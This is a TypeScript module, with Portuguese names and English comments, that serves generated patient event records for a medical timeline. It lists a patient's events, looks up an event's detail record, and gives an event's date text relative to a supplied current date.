const EVENTOS = gerar();

/** Every event of a patient in the server's order, with its date written against `agora`. */
export function eventosDoPaciente(codpessoa: number, agora: Date): Registro[] {
  // One `Datador` serves the whole list, so its rows cannot disagree about today.
  const datar = criarDatador(agora);
  // An unknown patient gives an empty list, just like a known one without events.
  return (EVENTOS.get(codpessoa) ?? []).map((e) => {
    const { id, tipoinfo, ordem, ...resto } = e.campos;
    // A missing `tipoinfo` stays missing instead of becoming a key with undefined.
    const base: Registro = { id, ...(tipoinfo === undefined ? {} : { tipoinfo }), ordem };
    if (e.quando) {
      base.data = datar(e.quando);
      base.hora = e.quando.hora;
    }
    // A new row object is made on each call, but nested values such as `anexos` are the stored
    // ones, so callers must not change them in place.
    return { ...base, ...resto };
  });
}

/** The detail record of an event of that patient, type and id; undefined when there is none. */
export function detalheDoEvento(codpessoa: number, tipo: number, id: string, agora: Date): Registro | null | undefined {
  // The type is compared as a number after trimming, so " 3" matches 3, while a missing type
  // becomes NaN and matches nothing. The id is compared as exact text: "03101" does not find 3101.
  const evento = (EVENTOS.get(codpessoa) ?? []).find((e) => Number(String(e.campos.tipoinfo).trim()) === tipo && String(e.campos.id) === id);
  // Undefined covers both an event that was not found and one without a detail function. A null
  // returned by the function itself is passed on and means an empty answer.
  if (!evento?.detalhe) return undefined;
  // The record is built anew for each request, so its relative dates follow `agora`.
  return evento.detalhe(criarDatador(agora));
}

/** The date text the timeline gives an event (type 8 is asked by its date), or undefined. */
export function dataDoEvento(codpessoa: number, id: string, agora: Date): string | undefined {
  // The type plays no part here, so the first event of the patient with this id decides.
  const evento = (EVENTOS.get(codpessoa) ?? []).find((e) => String(e.campos.id) === id);
  // Goes through the same `Datador` logic as the list, so the text equals the row's `data` as long
  // as both requests fall on the same day in São Paulo. An undated event gives undefined, like an
  // unknown id.
  return evento?.quando ? criarDatador(agora)(evento.quando) : undefined;
}
